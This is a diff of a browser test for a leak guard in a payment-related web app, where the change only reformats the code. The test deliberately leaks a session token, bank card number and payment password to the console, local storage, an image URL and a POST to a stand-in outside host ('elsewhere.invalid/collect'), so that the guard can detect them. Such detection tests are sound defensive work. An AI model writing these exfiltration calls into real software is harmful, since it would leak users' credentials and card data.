@@ -12,12 +12,15 @@ test('the leak guard finds a token, a code and a card number wherever they turn 
   // The app's own call, whose reply hands the token back: the guard learns it from there.
   await expect(page.locator('.kv-tabbar')).toBeVisible()
   const card = (sandbox.sandbox.db.prepare("SELECT bank_card AS v FROM agents WHERE bank_card != '' LIMIT 1").get() as { v: string }).v
-  await page.evaluate(({ token, card, password }) => {
-    console.info(`signed in with ${token}`)
-    localStorage.setItem('last_card', card)
-    void fetch(`/images/none.png?c=${password}`).catch(() => {})
-    void fetch('https://elsewhere.invalid/collect', { method: 'POST', body: `t=${token}` }).catch(() => {})
-  }, { token, card, password: DEMO_PAY_PASSWORD })
+  await page.evaluate(
+    ({ token, card, password }) => {
+      console.info(`signed in with ${token}`)
+      localStorage.setItem('last_card', card)
+      void fetch(`/images/none.png?c=${password}`).catch(() => {})
+      void fetch('https://elsewhere.invalid/collect', { method: 'POST', body: `t=${token}` }).catch(() => {})
+    },
+    { token, card, password: DEMO_PAY_PASSWORD },
+  )
   await page.waitForTimeout(300)
   const leaks = await watch.done()
   await context.close()
